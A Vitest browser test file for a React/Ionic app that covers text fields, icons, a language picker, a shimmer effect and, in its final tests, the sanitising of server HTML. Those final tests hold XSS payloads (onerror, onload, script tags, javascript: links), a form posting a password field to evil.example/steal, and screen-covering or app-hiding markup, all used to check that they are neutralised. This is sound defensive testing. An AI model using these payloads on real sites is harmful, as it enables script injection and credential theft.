import { beforeEach, describe, expect, test, vi } from 'vitest';
import { render } from 'vitest-browser-react';
import { useState } from 'react';
import { IonApp, setupIonicReact } from '@ionic/react';
import '@ionic/react/css/core.css';
import { appStore } from '@session/globals';
import { AppTheme, applyThemeCss } from '@app/app_theme';
import { languageList } from '@locale/language_list';
import { AppTextField } from './app_text_field';
import { iconImage } from './icon_image';
import { parseHtmlString } from '@lib/html';
import { Shimmer } from './shimmer';
import { MultiLanguageWidget } from '@shared/multi_language';
import { HtmlWidget } from '@shared/html_page_screen';

setupIonicReact({ mode: 'md' });

beforeEach(() => applyThemeCss(AppTheme.lightTheme));

describe('AppTextField look', () => {
  test('no label without showLabel, even with one given (the placeholder names it); the label otherwise', async () => {
    const screen = await render(
      <IonApp>
        <AppTextField label="Hidden label" showLabel={false} placeholder="Type here" value="" onChange={() => undefined} testId="a" />
        <AppTextField label="Shown label" value="" onChange={() => undefined} testId="b" />
      </IonApp>,
    );
    await vi.waitFor(() => expect(document.querySelector('[data-testid="b"] .label-text')?.textContent).toBe('Shown label'), { timeout: 10_000 });
    expect(screen.container.textContent).not.toContain('Hidden label');
    expect(document.querySelector('[data-testid="a"] .label-text')).toBeNull();
    expect(document.querySelector('[data-testid="a"] input')?.getAttribute('placeholder')).toBe('Type here');
    expect(document.querySelector('[data-testid="a"] input')?.getAttribute('aria-label')).toBe('Hidden label');
  });

  test('counter false hides the counter; a counter text replaces it', async () => {
    function Fields() {
      const [v, setV] = useState('abc');
      return (
        <IonApp>
          <AppTextField counter={false} maxLength={10} value={v} onChange={setV} testId="off" />
          <AppTextField counterText="Sisa 7" maxLength={10} value={v} onChange={setV} testId="text" />
          <AppTextField maxLength={10} value={v} onChange={setV} testId="own" />
        </IonApp>
      );
    }
    await render(<Fields />);
    await vi.waitFor(() => expect(document.querySelector('[data-testid="own"] .counter')?.textContent).toBe('3 / 10'), { timeout: 10_000 });
    expect(document.querySelector('[data-testid="off"] .counter')).toBeNull();
    expect(document.querySelector('[data-testid="text"] .counter')?.textContent).toBe('Sisa 7');
  });

  test('without a fill colour the field takes the card colour of the theme', async () => {
    await render(
      <IonApp>
        <AppTextField label="x" value="" onChange={() => undefined} testId="f" />
        <AppTextField label="y" value="" onChange={() => undefined} fillColor="#FF0000" testId="g" />
      </IonApp>,
    );
    const wrapper = (id: string) => getComputedStyle(document.querySelector(`[data-testid="${id}"] .input-wrapper`)!).backgroundColor;
    await vi.waitFor(() => expect(wrapper('f')).toBe('rgb(246, 247, 249)'), { timeout: 10_000 });
    expect(wrapper('g')).toBe('rgb(255, 0, 0)');
    applyThemeCss(AppTheme.darkTheme);
    // The fill eases to the new colour: under load that can take longer than the default wait.
    await vi.waitFor(() => expect(wrapper('f')).toBe('rgb(28, 31, 38)'), { timeout: 10_000 });
  });
});

describe('iconImage', () => {
  test('a missing asset shows a 24 × 24 placeholder; a present one the tinted icon', async () => {
    const svg = URL.createObjectURL(
      new Blob(['<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 8 8"><rect width="8" height="8"/></svg>'], { type: 'image/svg+xml' }),
    );
    const screen = await render(
      <div>
        <div data-testid="missing">{iconImage('assets/icons/ic_nothing_here.png')}</div>
        <div data-testid="present">{iconImage(svg, { size: 32, color: '#FF0000' })}</div>
      </div>,
    );
    await vi.waitFor(() => expect(document.querySelector('[data-testid="missing"] [data-testid="place-holder"]')).not.toBeNull(), { timeout: 10_000 });
    const box = document.querySelector('[data-testid="missing"] [data-testid="place-holder"]')!.getBoundingClientRect();
    expect([box.width, box.height]).toEqual([24, 24]);
    await expect.element(screen.getByTestId('present').getByTestId('icon-image')).toBeInTheDocument();
    const icon = document.querySelector('[data-testid="present"] [data-testid="icon-image"]') as HTMLElement;
    expect([icon.offsetWidth, getComputedStyle(icon).backgroundColor]).toEqual([32, 'rgb(255, 0, 0)']);
  });
});

describe('MultiLanguageWidget', () => {
  test('only the selected language is highlighted, and a tap hands over its entry', async () => {
    appStore.setSelectedLanguage(languageList()[3]);
    const onTap = vi.fn();
    const screen = await render(<MultiLanguageWidget onTap={onTap} />);
    const pressed = () => [...document.querySelectorAll('[aria-pressed="true"]')].map((b) => b.textContent);
    await vi.waitFor(() => expect(pressed()).toEqual(['FR']), { timeout: 10_000 });
    expect([...document.querySelectorAll('.multi-language-widget button')].map((b) => b.textContent)).toEqual(['EN', 'HI', 'AR', 'FR', 'DE']);
    await screen.getByTestId('language-de').click();
    expect(onTap).toHaveBeenCalledWith(expect.objectContaining({ languageCode: 'de' }));
    appStore.setSelectedLanguage(languageList()[4]);
    await vi.waitFor(() => expect(pressed()).toEqual(['DE']), { timeout: 10_000 });
  });
});

describe('Shimmer', () => {
  test('paints nothing without a child', async () => {
    const screen = await render(<div data-testid="host">{Shimmer.fromColors({ baseColor: 'rgba(128,128,128,0.2)', period: 1000 })}</div>);
    await expect.element(screen.getByTestId('host')).toBeInTheDocument();
    expect(document.querySelector('[data-testid="host"]')!.childElementCount).toBe(0);
  });

  test('sweeps from −2w and keeps sweeping when its parent re-renders', async () => {
    function Host({ n }: { n: number }) {
      return (
        <div style={{ width: 120 }}>
          {Shimmer.fromColors({ baseColor: 'rgba(128,128,128,0.2)', period: 400, child: <div style={{ height: 20, background: '#ccc' }}>{n}</div> })}
        </div>
      );
    }
    const screen = await render(<Host n={1} />);
    const x = () => Number(document.querySelector('.shimmer feImage')?.getAttribute('x'));
    await vi.waitFor(() => expect(document.querySelector('.shimmer feImage')).not.toBeNull(), { timeout: 10_000 });
    /** The places the gradient is seen at, looked at until it has been at more than `count`. */
    const sweep = async (count: number) => {
      const seen = new Set<number>();
      await vi.waitFor(
        () => {
          seen.add(x());
          expect(seen.size).toBeGreaterThan(count);
        },
        { timeout: 10_000, interval: 20 },
      );
      return seen;
    };
    const seen = await sweep(3);
    expect([...seen].every((v) => v >= -240 && v <= 0)).toBe(true);
    await screen.rerender(<Host n={2} />);
    await sweep(2);
  });
});

/**
 * The addresses this page starts to go to while `act` runs. A link's tap starts its
 * navigation before the tap returns; one started here is stopped, so that the test page stays.
 */
function navigationsDuring(act: () => void): string[] {
  // The page's Navigation API (Chromium's; not in the DOM types here).
  const pageNavigation = (window as unknown as { navigation: EventTarget }).navigation;
  const started: string[] = [];
  const onNavigate = (e: Event) => {
    started.push((e as Event & { destination: { url: string } }).destination.url);
    if (e.cancelable) e.preventDefault();
  };
  pageNavigation.addEventListener('navigate', onNavigate);
  try {
    act();
  } finally {
    pageNavigation.removeEventListener('navigate', onNavigate);
  }
  return started;
}

describe('server HTML', () => {
  test('reading it as text runs nothing', async () => {
    const w = window as unknown as { hacked?: boolean };
    expect(parseHtmlString('<img src=x onerror="window.hacked=true"><b>Hi</b> &amp;amp; <i>bye</i>')).toBe('Hi & bye');
    parseHtmlString('<p>x</p><script>window.hacked=true</script><svg onload="window.hacked=true"></svg>');
    // A picture of the same address asked for after the reading: once it has failed, one the reading had made would have too.
    await new Promise((resolve) => Object.assign(new Image(), { onload: resolve, onerror: resolve, src: 'x' }));
    expect(w.hacked).toBeUndefined();
  });

  test('the HTML page view shows it sanitised under its title, with inert links', async () => {
    const w = window as unknown as { hacked?: boolean };
    const before = location.href;
    const screen = await render(
      <IonApp>
        <HtmlWidget
          title="Terms"
          html={
            '<h2>Syarat</h2><p onclick="window.hacked=true">Teks</p><img src=x onerror="window.hacked=true"><iframe src="https://example.com"></iframe><script>window.hacked=true</script><a href="javascript:window.hacked=true" id="l1">a</a><a href="https://example.com" id="l2">b</a>'
          }
        />
      </IonApp>,
    );
    await expect.element(screen.getByText('Syarat')).toBeInTheDocument();
    await expect.element(screen.getByText('Terms')).toBeInTheDocument();
    const body = document.querySelector('.html-widget')!;
    expect(body.querySelector('script, iframe, [onclick], [onerror]')).toBeNull();
    expect(body.querySelector('#l1')?.getAttribute('href')).toBeNull();
    const navigations = navigationsDuring(() => (body.querySelector('#l2') as HTMLAnchorElement).click());
    expect(navigations).toEqual([]);
    expect(location.href).toBe(before);
    expect(w.hacked).toBeUndefined();
  });

  test('server HTML cannot post, navigate, restyle the app or cover the screen', async () => {
    const before = location.href;
    const posts: string[] = [];
    const onSubmit = (e: SubmitEvent) => posts.push(String((e.target as HTMLFormElement).action));
    document.addEventListener('submit', onSubmit, true);
    const hostile = [
      '<form action="https://evil.example/steal" method="post"><input name="pw" type="password" value="x" id="pw"><button id="send">Send</button></form>',
      '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" usemap="#m" width="50" height="50" id="mapped"><map name="m"><area shape="rect" coords="0,0,50,50" href="https://evil.example/area" id="area"></map>',
      '<div id="cover" style="position: fixed; inset: 0; z-index: 999999; background: red; color: blue">Menang!</div>',
      '<style>ion-app { display: none !important }</style>',
      '<a href="https://evil.example/x"><span id="inner">nested</span></a>',
    ].join('');
    const screen = await render(
      <IonApp>
        <HtmlWidget title="Promo" html={hostile} />
      </IonApp>,
    );
    await expect.element(screen.getByText('Menang!')).toBeInTheDocument();
    const body = document.querySelector('.html-widget')!;
    expect(body.querySelector('form, input, button, map, area, style, [usemap]')).toBeNull();
    // The covering block keeps its colours but not its place: it stays inside the page's box.
    const cover = body.querySelector<HTMLElement>('#cover')!;
    expect(cover.style.position).toBe('');
    expect(cover.style.color).toBe('blue');
    const box = body.getBoundingClientRect();
    const r = cover.getBoundingClientRect();
    expect(r.top >= box.top && r.bottom <= box.bottom + 1).toBe(true);
    expect(getComputedStyle(document.querySelector('ion-app')!).display).not.toBe('none');
    const navigations = navigationsDuring(() => (body.querySelector('#inner') as HTMLElement).click());
    document.removeEventListener('submit', onSubmit, true);
    expect([navigations, location.href, posts]).toEqual([[], before, []]);
  });
});
